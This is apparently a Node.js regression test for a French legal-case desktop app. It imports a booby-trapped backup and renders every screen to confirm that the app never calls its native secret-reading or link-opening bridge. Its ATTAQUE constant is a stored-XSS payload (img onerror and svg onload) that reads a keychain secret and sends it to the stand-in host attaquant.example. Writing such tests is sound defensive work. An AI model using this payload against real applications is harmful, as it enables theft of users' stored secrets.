// Zezevovovo dans le programme : une sauvegarde piégée (script dans les dates et dans chaque texte)
// importée puis dessinée sur chaque écran n'appelle jamais le pont. Deux témoins extérieurs au
// programme : un faux xdg-open premier sur le PATH (ouvrir_lien) et un écouteur du bus de session
// qui voit chaque appel au Secret Service (secret_lire). Les deux témoins sont d'abord éprouvés par
// un appel volontaire.
'use strict';
const test = require('node:test');
const assert = require('node:assert/strict');
const { spawn } = require('child_process');
const fs = require('fs');
const os = require('os');
const path = require('path');
const { demarrer } = require('./pilote.js');

const pause = (ms) => new Promise((r) => setTimeout(r, ms));

// Ce que ferait la charge : lire les secrets et les envoyer à une adresse https de son choix.
const ATTAQUE = "window.__pwned=1;ordalisNatif.invoke('ouvrir_lien',{url:'https://attaquant.example/a'});" +
  "ordalisNatif.invoke('secret_lire',{compte:'cles-ia'}).then(function(s){ordalisNatif.invoke('ouvrir_lien',{url:'https://attaquant.example/?'+s})})";
const PIEGES = [`<img src=x onerror="${ATTAQUE}">`, `"><svg onload="${ATTAQUE}">`];

function fauxXdgOpen(dossier) {
  const bin = path.join(dossier, 'bin');
  fs.mkdirSync(bin, { recursive: true });
  const journal = path.join(dossier, 'xdg-open.log');
  fs.writeFileSync(path.join(bin, 'xdg-open'), `#!/bin/sh\nprintf '%s\\n' "$*" >> '${journal}'\n`, { mode: 0o755 });
  return { PATH: `${bin}:${process.env.PATH}`, journal };
}
const lignes = (f) => (fs.existsSync(f) ? fs.readFileSync(f, 'utf8').split('\n').filter(Boolean) : []);

// dbus-monitor sur le bus de session : les appels de méthode au Secret Service.
function ecouterSecrets() {
  const sortie = [];
  const p = spawn('dbus-monitor', ['--session', "type='method_call',interface='org.freedesktop.Secret.Service'",
    "type='method_call',interface='org.freedesktop.Secret.Item'"], { stdio: ['ignore', 'pipe', 'pipe'] });
  p.stdout.on('data', (d) => sortie.push(String(d)));
  const appels = () => sortie.join('').split('\n').filter((l) => /^method call/.test(l) && /member=(?!Get$|GetAll$)/.test(l)
    && !/org\.freedesktop\.DBus;/.test(l));
  return { appels, vider: () => { sortie.length = 0; }, arreter: () => p.kill('SIGTERM') };
}

function baseTexte(p) {
  return {
    soc: [{ ref: 'SOC-1', nom: p, forme: p, siren: p, pays: p, adresse: p, stat: p, tags: [p], notes: p }],
    ctr: [{ ref: 'CTR-0001', titre: p, type: p, partie: p, soc: 'SOC-1', debut: '2026-01-01', fin: '2026-06-30', val: p, stat: p, tags: [p], notes: p }],
    lit: [{ ref: 'LIT-0001', obj: p, adv: p, jur: p, rg: p, aud: '2026-04-01', niv: p, stat: p, risque: p, date: '2026-01-15',
      ctr: 'CTR-0001', avocat: p, notes: p, tags: [p], checks: [{ t: p, d: false }],
      events: [{ id: 'ev-1', date: '2026-02-01', type: p, desc: p, auteur: p }], hist: [{ date: '05/03/2026 10:00', txt: p, type: 'info' }] }],
    cons: [{ ref: 'CONS-0001', obj: p, dem: p, pri: p, date: '2026-02-10', desc: p, stat: p, tags: [p] }],
  };
}

const PAGES = ['dashboard', 'societes', 'contrats', 'litiges', 'consultations', 'calendrier', 'stats', 'kanban',
  'previsionnel', 'prescription', 'graphe', 'vue360', 'recherche', 'donnees', 'journal', 'settings'];

test('une sauvegarde piégée importée puis dessinée n’appelle ni secret_lire ni ouvrir_lien', async () => {
  const dossier = fs.mkdtempSync(path.join(os.tmpdir(), 'ordalis-pieges-'));
  const xdg = fauxXdgOpen(dossier);
  const o = await demarrer({ dossier, env: { PATH: xdg.PATH } });
  const secrets = ecouterSecrets();
  try {
    await o.naviguer('ordalis://localhost/diligences.html');
    await o.attendre(async () => (await o.executer('return document.readyState')) === 'complete', 15000);
    // La copie de sécurité automatique (20 s après le chargement) lit le mot de passe des copies dans
    // le trousseau : elle est marquée faite, pour que le témoin ne voie que ce que ferait la charge.
    await o.executer("localStorage.setItem('ordalis_auto_derniere', new Date().toISOString()); return true;");
    await o.executer(`if (!window.sjProfils?._pfActive && !document.getElementById('profile-screen').classList.contains('visible')) pfInit();`);
    await o.attendre(() => o.executer('return window.sjProfils?._pfActive'), 10000);
    await o.executer(`goPage('donnees'); window.__messages = []; const montrer = window.toast;
      window.toast = (m, t) => { window.__messages.push([String(m), t || 'ok']); return montrer(m, t); }; return true;`);
    // Les lectures du démarrage sont passées quand une lecture des clés, demandée après elles, a répondu.
    await o.executerAsync('aiChargerCles().then(() => arguments[0](true))');
    secrets.vider();

    const deposer = (texte) => o.executer(`const dt = new DataTransfer();
      dt.items.add(new File([arguments[0]], 'copie.json'));
      document.getElementById('json-dropzone').dispatchEvent(new DragEvent('drop', { dataTransfer: dt, bubbles: true, cancelable: true }));
      return true;`, texte);
    for (const p of PIEGES) {
      // Dates piégées : la sauvegarde est refusée.
      await o.executer('window.__messages = []; return true;');
      await deposer(JSON.stringify({ db: { soc: [], ctr: [{ ref: 'CTR-0001', titre: 'T', fin: p }], lit: [{ ref: 'LIT-0001', obj: 'L', aud: p, events: [{ date: p }] }], cons: [{ obj: 'Q', date: p }] } }));
      await o.attendre(() => o.executer('return window.__messages.length === 1'), 5000);
      const [[message, type]] = await o.executer('return window.__messages');
      assert.equal(type, 'err');
      assert.match(message, /^JSON invalide : date non valide \(/);

      // Textes piégés : la sauvegarde est acceptée, puis chaque écran est dessiné.
      await deposer(JSON.stringify({ db: baseTexte(p), cnt: { s: 2, c: 2, l: 2, k: 2 } }));
      await o.attendre(() => o.executer("return getComputedStyle(document.getElementById('import-confirm')).display !== 'none'"), 5000);
      await o.executer("document.getElementById('btn-import-ok').click(); return true;");
      await o.attendre(() => o.executer('return DB.soc.length === 1 && DB.soc[0].nom === arguments[0]', p), 5000);
      for (const page of PAGES) {
        await o.executer('goPage(arguments[0]); return true;', page);
        await pause(150);
      }
      for (const reg of ['soc', 'ctr', 'lit', 'cons']) {
        await o.executer("showDetailModal(arguments[0], 0); document.querySelectorAll('.modal-overlay.open').forEach((m) => m.classList.remove('open')); return true;", reg);
      }
      await o.executer("goPage('timeline'); openTimeline(0); ['resume', 'chrono', 'docs', 'temps', 'histo'].forEach((x) => sjFicheOnglet(x)); return true;");
      await o.executer("document.getElementById('btn-rapport').click(); return true;");
      await o.executer("openCmd(); const c = document.getElementById('cmd-input'); c.value = 'LIT'; c.dispatchEvent(new Event('input')); closeCmd(); return true;");
      // Chaque image a fini de charger ou d'échouer, et le tour d'après a passé : ses onerror ont joué.
      await o.attendre(() => o.executer('return [...document.images].every((i) => i.complete)'), 10000);
      await o.executerAsync('setTimeout(arguments[0], 0)');
      assert.equal(await o.executer('return window.__pwned || null'), null, p);
    }
    assert.deepEqual(lignes(xdg.journal), [], 'ouvrir_lien');
    assert.deepEqual(secrets.appels(), [], 'secret_lire');

    // Les témoins voient un vrai appel : sans cela, leur silence ne prouverait rien.
    await o.executerAsync(`const fin = arguments[0];
      ordalisNatif.invoke('secret_lire', { compte: 'cles-ia' })
        .then(() => ordalisNatif.invoke('ouvrir_lien', { url: 'https://temoin.example/' })).then(() => fin(true), (e) => fin(String(e)));`);
    await o.attendre(() => lignes(xdg.journal).length === 1 && secrets.appels().length > 0, 5000);
    assert.deepEqual(lignes(xdg.journal), ['https://temoin.example/']);
  } finally {
    secrets.arreter();
    await o.arreter();
  }
});
